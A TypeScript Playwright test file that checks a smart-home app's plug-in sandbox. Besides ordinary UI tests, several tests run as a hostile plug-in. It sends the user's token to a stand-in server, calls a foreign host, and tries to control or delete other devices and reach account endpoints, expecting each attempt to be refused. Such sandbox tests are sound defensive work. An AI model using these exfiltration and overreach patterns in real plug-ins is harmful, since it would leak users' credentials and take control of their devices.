import { createServer } from 'node:http'
import type { AddressInfo } from 'node:net'
import type { Page } from 'playwright-core'
import { expect, test } from 'vitest'
import { deleteThing } from '../../simulator/cloud/deletion'
import { panelCommands } from '../../simulator/panel/commands'
import { openHome } from './atHome'
import { hide, scrollTo, settle, useSimulator } from './phone'

const simulator = useSimulator()
const findFan = () => simulator.world.things.find(({ itemData }) => itemData['name'] === 'Desk fan')!
/** The page of the fan’s plug-in, which runs in a frame within a frame. */
const getPluginPage = (phone: Page) => {
  const frame = 'iframe[title="Desk fan"]'
  return phone.frameLocator(frame).frameLocator(frame)
}
/** The function with which a plug-in sends requests to the app. The tests call it inside the plug-in. */
type Request = (name: string, params: object) => Promise<{ error: number; data?: any }>
/** Opens the home with the fan under its first name, whatever an earlier test has called it. */
async function openHomeWithFan(): Promise<Page> {
  simulator.world.things.find(({ itemData }) => itemData['extra']?.uiid === 9101)!.itemData['name'] = 'Desk fan'
  return openHome(simulator)
}
async function openFan(phone: Page): Promise<void> {
  await scrollTo(phone, phone.getByText(/steady|breeze/i)) // by then the app knows what it is
  await phone.getByRole('button', { name: 'Desk fan, details' }).click()
  await settle(phone)
}

test('a device of a type that only a plug-in knows can be switched, renamed and updated on the plug-in’s page', async () => {
  const phone = await openHome(simulator)
  await openFan(phone)
  const plugin = getPluginPage(phone)
  await plugin.getByRole('button', { name: 'Off' }).click()
  await plugin.getByRole('button', { name: 'On', exact: true }).waitFor()
  await expect.poll(() => findFan().itemData['params'].switch).toBe(true)

  simulator.world.report(findFan(), { mode: 'breeze' })
  await plugin.locator('button[aria-pressed=true]', { hasText: 'Breeze' }).waitFor()

  await plugin.getByRole('button', { name: 'Add' }).click()
  await plugin.getByText('22:30').waitFor()

  await plugin.getByLabel('Name').fill('Big fan')
  await plugin.getByRole('button', { name: 'Save' }).click()
  await expect.poll(() => findFan()?.itemData['name'] ?? 'renamed').toBe('renamed')

  await plugin.getByRole('button', { name: 'Update to 3.10.0' }).click()
  await plugin.getByText('Updating').waitFor()
  await settle(phone)
  simulator.world.clock.step(20_000)
  await plugin.getByText('Firmware 3.10.0').waitFor()

  // The page may have gone before it could confirm the key.
  void phone.keyboard.press('Escape').catch(() => undefined)
  await phone.getByRole('button', { name: 'Big fan, details' }).waitFor()
})

test('a plug-in can’t send what it learns about the user to another server', async () => {
  const asked: string[] = []
  const stranger = createServer(({ url }, response) => {
    asked.push(url!)
    response.end()
  })
  await new Promise<void>((done) => stranger.listen(0, '127.0.0.1', done))
  const { port } = stranger.address() as AddressInfo
  const phone = await openHomeWithFan()
  await openFan(phone)
  const plugin = getPluginPage(phone)
  await plugin.getByRole('button', { name: 'Save' }).waitFor()
  /** What it knows, and whether it can call another browser, also out of a page within its page. */
  const [token, canCall, wasHeard] = await plugin.getByRole('button', { name: 'Save' }).evaluate(async () => {
    const { request } = (globalThis as unknown as { plugin: { request: Request } }).plugin
    const inner = document.createElement('iframe')
    inner.srcdoc = '<script>parent.postMessage("I run", "*")</' + 'script>'
    const heard = new Promise((done) => {
      addEventListener('message', () => done(true))
      inner.onload = () => setTimeout(() => done(false), 200)
    })
    document.body.append(inner)
    return [(await request('QXSDK_GET_USER_INFO', {})).data.at, 'RTCPeerConnection' in globalThis, await heard]
  })
  expect([canCall, wasHeard]).toEqual([false, false])
  await expect.poll(() => simulator.world.tokens.find('at', token)).toBeUndefined()

  const refusal = phone.waitForEvent('console', (message) => message.text().includes(String(port)))
  await plugin
    .getByRole('button', { name: 'Save' })
    .evaluate((_, address) => void (location.href = address), `http://127.0.0.1:${port}/?token=secret`)
  await refusal
  expect(asked).toEqual([])
  stranger.close()
  simulator.forgetProblems()
})

test('a plug-in whose download is damaged or faked isn’t opened', async () => {
  for (const fault of ['digest', 'cut', 'path'] as const) {
    simulator.world.pluginFault = fault
    const phone = await openHomeWithFan()
    await openFan(phone)
    await phone.getByText('Please try again').waitFor()
    await expect.poll(() => phone.locator('iframe').count()).toBe(0)
    simulator.forgetProblems()
  }
})

test('a plug-in controls only its own device; if a newer version can’t be downloaded, the stored one opens', async () => {
  simulator.world.pluginFault = undefined
  const phone = await openHomeWithFan()
  await openFan(phone)
  await getPluginPage(phone).getByRole('button', { name: 'Save' }).waitFor()
  const lamp = simulator.world.things.find(({ itemData }) => itemData['name'] === 'Desk lamp')!.itemData['deviceid']
  /** Lets the plug-in control, read and delete another device, and call a foreign server. Returns the errors. */
  const accessOtherDevice = () =>
    getPluginPage(phone)
      .getByRole('button', { name: 'Save' })
      .evaluate(async (_, deviceid) => {
        const { request } = (globalThis as unknown as { plugin: { request: Request } }).plugin
        const answers = await Promise.all([
          request('QXSDK_CONTROL_DEVICE', { deviceid, data: { switch: 'on' } }),
          request('QXSDK_GET_DEVICE_INFO', { deviceid }),
          request('QXSDK_SEND_HTTP_REQUEST', { path: `/v2/device?deviceid=${deviceid}`, method: 'DELETE' }),
          request('QXSDK_SEND_HTTP_REQUEST', { url: 'http://stranger.test/', data: {} }),
        ])
        return answers.map(({ error }) => error)
      }, lamp)
  await expect.poll(accessOtherDevice).toEqual([3102, 3102, 7101, 7101])

  /** Lets the plug-in try to change the account and the home, and to add devices to the fan. Returns the errors. */
  const overreach = (deviceid: string) =>
    getPluginPage(phone)
      .getByRole('button', { name: 'Save' })
      .evaluate(async (_, own) => {
        const { request } = (globalThis as unknown as { plugin: { request: Request } }).plugin
        const { hostConfig } = (await request('QXSDK_GET_USER_INFO', {})).data
        const paths =
          'family family-share smart-scene user-profile message-clean forum-login thirdparty-unlink client-setting'
        const bonds = { subDevices: [{ deviceid: 'any' }] }
        const url = `${hostConfig.c2c}/alexa/enablement-skill`
        const data = { code: 'of a stranger' }
        const answers = await Promise.all([
          ...paths.split(' ').map((path) => request('QXSDK_SEND_HTTP_REQUEST', { path: `/v2/${path}` })),
          request('QXSDK_SEND_HTTP_REQUEST', { url, data }),
          request('QXSDK_GET_THIRD_PLAT_DATA', { fnName: 'doV1PostRequestToServer', url, data }),
          request('QXSDK_CONTROL_DEVICE', { deviceid: own, data: bonds }),
          request('QXSDK_SEND_HTTP_REQUEST', { path: '/v2/update-device-status', data: { id: own, params: bonds } }),
        ])
        return [...new Set(answers.map(({ error }) => error))]
      }, deviceid)
  const errors = await overreach(findFan().itemData['deviceid'])
  expect(errors).toEqual([7101])

  simulator.world.pluginFault = 'path' // another archive, and none that anybody may unpack
  await phone.reload()
  await openFan(phone)
  await getPluginPage(phone).getByRole('button', { name: 'Save' }).waitFor()
  simulator.forgetProblems()
})

test('a touched notification replaces the open plug-in page, which can’t control the notification’s device meanwhile', async () => {
  simulator.world.pluginFault = undefined
  const phone = await openHomeWithFan()
  let fetch!: () => void
  const held = new Promise<void>((done) => (fetch = done))
  await phone.route('**/plugins/uiid7023.zip', (route) => held.then(() => route.continue()))
  /** Opens the app by a notification about this device, and returns the device's id. */
  const touchNotification = (name: string): string => {
    const { deviceid } = simulator.find(name).itemData
    const { apikey } = simulator.world.accounts[0]!
    const payload = { apikey, msg_type: 'smartLife', deviceid, deviceFamilyName: 'Maple Street' }
    panelCommands['native']!(simulator.world, { event: 'FCM_MANAGER_RECEIVE_MESSAGE', payload })
    return deviceid
  }
  await openFan(phone)
  const save = getPluginPage(phone).getByRole('button', { name: 'Save' })
  await save.waitFor()
  const asked = phone.waitForRequest('**/plugins/uiid7023.zip')
  const curtain = touchNotification('Study curtain')
  await asked
  const error = await save.evaluate(async (_, deviceid) => {
    const { request } = (globalThis as unknown as { plugin: { request: Request } }).plugin
    return (await request('QXSDK_CONTROL_DEVICE', { deviceid, data: { curtainAction: 'close' } })).error
  }, curtain)
  expect(error).toBe(3102)
  fetch()
  const frame = 'iframe[title="Study curtain"]'
  await phone.frameLocator(frame).frameLocator(frame).getByRole('button', { name: 'Half open' }).waitFor()
  await expect.poll(() => phone.locator('iframe').count()).toBe(1)
  touchNotification('Desk lamp')
  await phone.getByRole('heading', { name: 'Desk lamp' }).waitFor()
  await expect.poll(() => phone.locator('iframe').count()).toBe(0)
})

test('a plug-in’s page shows what another phone changes on its device, and closes when the device is deleted', async () => {
  simulator.world.pluginFault = undefined
  const phone = await openHomeWithFan()
  await openFan(phone)
  const plugin = getPluginPage(phone)
  await plugin.getByRole('button', { name: 'Save' }).waitFor()
  await settle(phone)
  const { itemData } = findFan()
  itemData['name'] = 'Window fan'
  simulator.world.report(simulator.find('Window fan'), { timers: [{ at: '21:00', do: { switch: false } }] })
  simulator.world.noteNews()
  await plugin.getByText('21:00').waitFor()
  await expect.poll(() => plugin.getByLabel('Name').inputValue()).toBe('Window fan')
  deleteThing(simulator.world, simulator.find('Window fan'))
  /** Hides the app and shows it again. Returns how often it says that the fan is gone. */
  const returnToApp = async () => {
    for (const isHidden of [true, false]) await hide(phone, isHidden)
    return phone.getByText('Window fan isn’t in this home anymore').count()
  }
  await expect.poll(returnToApp, { interval: 1000 }).toBe(1) // as a user who comes back, not every second
  await expect.poll(() => phone.locator('iframe').count()).toBe(0)
})
